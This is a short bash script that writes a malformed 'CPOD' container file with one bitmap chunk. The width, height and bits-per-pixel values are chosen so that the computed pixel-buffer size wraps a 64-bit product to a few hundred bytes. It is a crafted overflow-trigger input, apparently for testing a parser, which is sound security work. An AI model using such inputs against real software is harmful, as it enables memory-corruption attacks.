#!/usr/bin/env bash
# crafted_pod.sh OUT: writes a pod of one bitmap chunk whose sides make the
# pixel block's size (row bytes times height) wrap a signed 64-bit product to
# a few hundred bytes: width 137846754, height 499, 2145421458 bits a pixel.
if [ $# -ne 1 ] || [ -z "$1" ]; then
  echo "usage: crafted_pod.sh OUT" >&2
  exit 2
fi
out="$1"
{
  printf 'CPOD\104\000\000\000\001\000\000\000'   # tag, header size 68, version 1
  head -c 32 /dev/zero                             # name
  printf '\001\000\000\000'                        # one item
  head -c 28 /dev/zero                             # reserved
  printf 'CBMP\000\000\000\000'                    # tag, size
  printf '\342\137\067\010\363\001\000\000\222\210\340\177'  # width, height, bits a pixel
  head -c 608 /dev/zero                            # user word, reserved word, pixels
} >"$out"
